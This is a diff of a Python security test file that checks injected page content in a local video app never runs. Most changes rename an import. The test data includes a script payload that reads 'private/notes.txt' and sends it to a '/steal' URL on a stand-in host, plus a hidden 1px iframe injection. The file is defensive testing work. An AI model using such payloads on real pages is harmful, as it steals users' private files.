@@ -10,7 +10,7 @@ import os
 import time
 import urllib.parse
 
-from fixture import site_module as SiteModule
+from fixture import site_module
 from layout import title_link_box
 from test_playback import FILES, VideoTest, title_row
 from virtual_desktop import DesktopError, wait_for
@@ -113,7 +113,7 @@ class LocalPagesShutTest(VideoTest):
                                    content_type="text/html")
                 row = title_row("webm")
                 _, link, _ = self.site.channels(0)[row]
-                page = SiteModule().ChannelPage(HOST, row)
+                page = site_module().ChannelPage(HOST, row)
                 self.site.override(url=link, body=flash_line_with(
                     page, '<iframe src="%s" style="position:absolute;width:1px;height:1px"></iframe>' % frame_url))
                 x, y, _, h = title_link_box(row)
@@ -139,7 +139,6 @@ class LocalPagesShutTest(VideoTest):
 
     def test_script_on_the_flash_line_never_runs(self):
         app, window = self.start_with_secret()
-        work = self.program_dir
         attack = (
             "<script>var x=new XMLHttpRequest();x.open('GET','private/notes.txt',false);x.send();"
             "new Image().src='http://%s/steal?'+encodeURIComponent(x.responseText)</script>"
@@ -150,7 +149,7 @@ class LocalPagesShutTest(VideoTest):
             % ((HOST,) * 5))
         row = title_row("webm")
         title, link, _ = self.site.channels(0)[row]
-        self.site.override(url=link, body=flash_line_with(SiteModule().ChannelPage(HOST, row), attack))
+        self.site.override(url=link, body=flash_line_with(site_module().ChannelPage(HOST, row), attack))
         x, y, _, h = title_link_box(row)
         self.click_client(window, x + 5, y + h // 2)
         window.wait_title(title)
